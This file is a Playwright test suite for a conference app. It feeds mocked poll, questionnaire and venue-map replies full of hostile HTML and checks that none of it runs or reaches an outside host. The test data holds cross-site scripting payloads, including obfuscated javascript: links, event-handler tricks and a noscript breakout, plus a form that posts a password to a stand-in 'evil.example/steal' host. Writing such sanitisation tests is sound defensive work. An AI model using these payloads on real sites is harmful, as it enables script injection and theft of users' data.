import type { BrowserContext, Page } from '@playwright/test';
import { CANARY } from '../test/hostile';
import { expect, journeyHooks, menuEntry, openEvent, replyWith, serviceLog, test } from './helpers';

journeyHooks();

const OUTSIDE = 'https://evil.example';

/**
 * What a reply of the service could carry besides its controls: each shape calls the canary,
 * fetches from the outside host or leaves the app, where the browser would let it.
 */
const HOSTILE = `
<img src=x onerror="${CANARY}(1)">
<svg><animate onbegin="${CANARY}(2)" attributeName="x" dur="1s"></animate><circle r="2" onload="${CANARY}(3)"/></svg>
<details open ontoggle="${CANARY}(4)"><summary>More</summary>details</details>
<iframe srcdoc="<script>parent.${CANARY}(5)</script>"></iframe>
<a class="js" href="javascript:${CANARY}(6)">one</a>
<a class="js" href=" JaVaScRiPt:${CANARY}(7)">two</a>
<a class="js" href="&#106;avascript:${CANARY}(8)">three</a>
<noscript><p title="</noscript><img src=x onerror=${CANARY}(9)>"></p></noscript>
<form action="${OUTSIDE}/steal" method="get"><input name="pw" class="field" value="secret">
<button class="formaction" formaction="javascript:${CANARY}(10)">Go</button>
<input type="submit" class="send" value="Send"></form>
<base href="${OUTSIDE}/">
<meta http-equiv="refresh" content="0;url=${OUTSIDE}/away">
<link rel="stylesheet" href="${OUTSIDE}/linked.css">
<style>@import url(${OUTSIDE}/imported.css); body { display: none }</style>
<div class="bg" style="background:url(${OUTSIDE}/bg.png)">bg</div>
<img class="outside" src="${OUTSIDE}/pixel.png">
<object data="${OUTSIDE}/object"></object><embed src="${OUTSIDE}/embed">
`;

/** Handlers that are no single call of an operation with literal arguments. */
const NOT_A_CALL = `
<button class="fake" onclick="${CANARY}(20); poll('7','101','Two calls')">Two calls</button>
<button class="fake" onclick="poll('7','101',${CANARY}(21))">Computed</button>
<button class="fake" onclick="pollx('7','101','Look-alike')">Look-alike</button>
<button class="fake" onclick="window.poll('7','101','On window')">On window</button>
`;

const POLL = `<div class="polls"><div class="poll"><p><b>Which treatment would you choose?</b></p>
<button type="button" class="poll-answer" onclick="poll('7','101','TAVI')">TAVI</button>${NOT_A_CALL}</div>${HOSTILE}</div>`;

const QUESTIONNAIRE = `<div class="questionnaire"><h3>Opening Keynote</h3>
<p><b>1. Content?</b></p>
<label><input type="radio" name="q0" onclick="fdbck_click('Content','Good')"> Good</label>
<label><input type="radio" name="q0" onclick="fdbck_click('Content','Fair')"> Fair</label>
<input type="hidden" id="prgm_id" value="101001"><input type="hidden" id="evnt_id" value="101">
<input type="hidden" id="attnd_id" value="">${NOT_A_CALL}${HOSTILE}
<button type="button" onclick="fform_submit()">SUBMIT</button></div>`;

const MAP = `<!DOCTYPE html><html><head><title>Venue</title><style>body{display:none}</style></head>
<body><div class="venue-plan"><h2>Messe Wien</h2><ul><li>Hall A</li><li>Hall B</li></ul>
<button class="fake" onclick="poll('7','101','From the map')">Vote</button>${HOSTILE}</div></body></html>`;

interface Watch {
  outside: string[];
  loads: string[];
}

/** Records every request that leaves the app's origin (and answers none), and every page load. */
async function watchOutside(context: BrowserContext, page: Page): Promise<Watch> {
  const origin = new URL(test.info().project.use.baseURL ?? '').origin;
  const watch: Watch = { outside: [], loads: [] };
  await context.route(
    (url) => url.origin !== origin,
    (route) => {
      watch.outside.push(route.request().url());
      return route.abort();
    },
  );
  page.on('load', () => watch.loads.push(page.url()));
  await context.addInitScript((name) => {
    const calls: unknown[] = [];
    Object.assign(window, { [name]: (...args: unknown[]) => calls.push(args), __canaryCalls: calls });
  }, CANARY);
  return watch;
}

const canaryCalls = (page: Page) =>
  page.evaluate(() => (window as unknown as { __canaryCalls: unknown[] }).__canaryCalls);

/** Taps every hostile control of a holder, and presses Enter in its form's field. */
async function tapHostile(page: Page, holder: string): Promise<void> {
  const at = page.locator(holder);
  for (const selector of ['a.js', 'button.formaction', 'input.send', 'button.fake', 'details summary'])
    for (const control of await at.locator(selector).all()) await control.click();
  await at.locator('input.field').press('Enter');
}

/** Nothing ran, nothing left the app, no outside host was asked, and the page kept its own look. */
async function expectContained(page: Page, watch: Watch): Promise<void> {
  expect(await canaryCalls(page)).toEqual([]);
  expect(watch.outside).toEqual([]);
  expect(watch.loads).toHaveLength(1);
  expect(new URL(page.url()).search).toBe('');
  expect(new URL(await page.evaluate(() => document.baseURI)).origin).toBe(new URL(watch.loads[0]).origin);
  expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none');
  for (const holder of ['#voting_modul', '#feedback_form', '#ev_map'])
    expect(await page.locator(`${holder} :is(iframe, object, embed, style, link, meta, base)`).count()).toBe(
      0,
    );
}

/** The questionnaire of the first session in Hall A, from the engagement menu; the first visit stores the programme. */
async function openQuestionnaire(page: Page): Promise<void> {
  const picker = page.locator('#show_pgms');
  await menuEntry(page, 'Session Engagement');
  await page.locator('#sess_fdbck').click();
  await expect(picker.locator('.pgm-date').first()).toBeVisible();
  await page.locator('#agnda_file').getByRole('button', { name: 'Back' }).click();
  await page.locator('#ag_home').getByRole('button', { name: 'Home' }).click();
  await menuEntry(page, 'Session Engagement');
  await page.locator('#sess_fdbck').click();
  await picker.locator('button.picker-date').first().click();
  await picker.getByRole('button', { name: 'Hall A', exact: true }).click();
  await picker.locator('.pgm-card').first().click();
}

async function thankedForFeedback(page: Page): Promise<void> {
  const dialog = page.locator('dialog.native-dialog');
  await expect(dialog.locator('p')).toHaveText('ThankYou for your Feedback');
  await dialog.getByRole('button', { name: 'OK' }).click();
  await expect(page.locator('#pgm_list')).toBeVisible();
}

test('a hostile poll, questionnaire and map run nothing and reach no outside host, while their calls go through', async ({
  page,
  context,
}) => {
  const watch = await watchOutside(context, page);
  page.on('dialog', (d) => void d.accept());
  await replyWith(page, 'poll/poll-app', POLL, 'text/html');
  await replyWith(page, 'attendee/review-app', QUESTIONNAIRE, 'text/html');
  await replyWith(page, 'attendee/eventmap-app', MAP, 'text/html');
  await page.goto('./');
  await openEvent(page, '101', 'Euro Cardio Congress 2027');

  await page.locator('#page1').getByRole('button', { name: 'Venue Map' }).first().click();
  await page.locator('#venue_map').click();
  await expect(page.locator('#ev_map li')).toHaveText(['Hall A', 'Hall B']);
  await tapHostile(page, '#ev_map');
  // the map calls no operation: its vote control votes nothing
  expect((await serviceLog(page)).filter((r) => r.path === 'poll/savepoll.php')).toEqual([]);
  await page.locator('#event_map').getByRole('button', { name: 'Back' }).click();

  await menuEntry(page, 'Polls');
  await expect(page.locator('#voting_modul .poll-answer')).toHaveText('TAVI');
  await tapHostile(page, '#voting_modul');
  await page.locator('#voting_modul .poll-answer').click();
  await expect
    .poll(async () => (await serviceLog(page)).filter((r) => r.path === 'poll/poll-app').length)
    .toBe(2);
  const votes = (await serviceLog(page)).filter((r) => r.path === 'poll/savepoll.php');
  expect(votes.map((r) => [r.query.id, r.query.evid, r.query.val])).toEqual([['7', '101', 'TAVI']]);
  await page.locator('#voting').getByRole('button', { name: 'Back' }).click();

  await openQuestionnaire(page);
  const questionnaire = page.locator('#feedback_form');
  await expect(questionnaire.locator('h3')).toHaveText('Opening Keynote');
  await tapHostile(page, '#feedback_form');
  await questionnaire.getByLabel('Fair').check();
  await questionnaire.getByLabel('Good').check();
  await questionnaire.getByRole('button', { name: 'SUBMIT' }).click();
  await thankedForFeedback(page);
  const answers = (await serviceLog(page)).filter((r) => r.path === 'attendee/review-ajaxapp.php');
  expect(answers.map((r) => [r.query.rate, r.query.pid, r.query.eid])).toEqual([
    ['Content/Fair,Content/Good', '101001', '101'],
  ]);

  await expectContained(page, watch);
});

/** The service's questionnaire inside a form of its own, sent by a submit button. */
const FORM_QUESTIONNAIRE = `<form class="questionnaire"><h3>Opening Keynote</h3>
<p><b>1. Content?</b></p>
<label><input type="radio" name="q0" onclick="fdbck_click('Content','Excellent')"> Excellent</label>
<label><input type="radio" name="q0" onclick="fdbck_click('Content','Poor')"> Poor</label>
<p><b>2. Comments?</b></p><input type="text" name="q1" class="field">
<input type="hidden" id="prgm_id" value="101001"><input type="hidden" id="evnt_id" value="101">
<input type="hidden" id="attnd_id" value="">
<button type="submit" onclick="fform_submit()">SUBMIT</button></form>`;

test('a questionnaire that the service wraps in a form is sent by its SUBMIT and thanked for, in the app', async ({
  page,
  context,
}) => {
  const watch = await watchOutside(context, page);
  await replyWith(page, 'attendee/review-app', FORM_QUESTIONNAIRE, 'text/html');
  await page.goto('./');
  await openEvent(page, '101', 'Euro Cardio Congress 2027');
  await openQuestionnaire(page);
  const questionnaire = page.locator('#feedback_form');
  await questionnaire.getByLabel('Excellent').check();
  // Enter in a field of the form sends nothing
  await questionnaire.locator('input.field').press('Enter');
  await expect(page.locator('#fdbck_form')).toBeVisible();
  await questionnaire.getByRole('button', { name: 'SUBMIT' }).click();
  await thankedForFeedback(page);
  const answers = (await serviceLog(page)).filter((r) => r.path === 'attendee/review-ajaxapp.php');
  expect(answers.map((r) => r.query.rate)).toEqual(['Content/Excellent']);
  expect(watch.loads).toHaveLength(1);
  expect(new URL(page.url()).search).toBe('');
});
